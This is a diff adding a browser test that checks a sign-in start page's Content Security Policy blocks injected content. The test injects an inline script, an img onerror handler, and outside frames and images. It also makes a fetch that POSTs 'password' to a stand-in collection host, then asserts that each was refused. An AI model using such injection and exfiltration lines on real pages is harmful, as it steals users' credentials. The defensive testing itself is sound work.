@@ -1,5 +1,6 @@
 // After signing in, nothing of the password, the session token, the SMS code or the request's
-// validation string is in the console, web storage, IndexedDB or cookies.
+// validation string is in the console, web storage, IndexedDB or cookies; and the start page's policy
+// stops a script that got into the page from running or sending what it read.
 import { storedText } from '../support/stored.mjs';
 import { until } from '../support/until.mjs';
 
@@ -62,6 +63,34 @@ export const tests = [
       await signedIn(page);
       const tokens = Object.keys((await t.double.db()).sessions);
       await assertNothingKept(t, page, lines, [PASSWORD, ...tokens]);
+    },
+  },
+  {
+    name: 'secrets: the start page\'s policy stops injected scripts, handlers, outside requests and frames',
+    async run(t) {
+      t.expectPolicyViolation(/./);
+      t.allowConsoleError(/Content Security Policy/);
+      const page = await t.open({ device: 'ios', secureStorage: { 'user.auth': JSON.stringify({ username: MOBILE, password: PASSWORD }) } });
+      const policy = await page.evaluate(() => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.content ?? '');
+      const directives = Object.fromEntries(policy.split(';').map((d) => d.trim().split(/\s+/)).map(([name, ...values]) => [name, values.join(' ')]));
+      t.assert.equal(directives['script-src'], "'self'");
+      t.assert.equal(directives['object-src'], "'none'");
+      t.assert.equal(directives['base-uri'], "'self'");
+      t.assert.equal(directives['frame-src'], "'none'");
+      t.assert.equal(await page.locator('[onload], [onerror], [onclick]').count(), 0, 'the start page has no inline handler');
+      await page.evaluate(() => {
+        const script = document.createElement('script');
+        script.textContent = "window.__pwned = 'inline script'";
+        document.body.append(script);
+        const box = document.createElement('div');
+        box.innerHTML = `<img src="x" onerror="window.__pwned = 'handler'"><img src="http://outside.invalid/p.png"><iframe src="http://outside.invalid/f"></iframe>`;
+        document.body.append(box);
+        window.__sent = fetch('http://outside.invalid/collect', { method: 'POST', body: 'password' }).then(() => 'sent', () => 'refused');
+      });
+      const kinds = ['script-src-elem', 'script-src-attr', 'img-src', 'frame-src', 'connect-src'];
+      await until(() => kinds.every((k) => t.policyViolations().some((v) => v.includes(` ${k} `))), 'a report of each breach');
+      t.assert.equal(await page.evaluate(() => window.__pwned ?? null), null, 'nothing injected ran');
+      t.assert.equal(await page.evaluate(() => window.__sent), 'refused', 'nothing was sent outside');
     },
   },
 ];
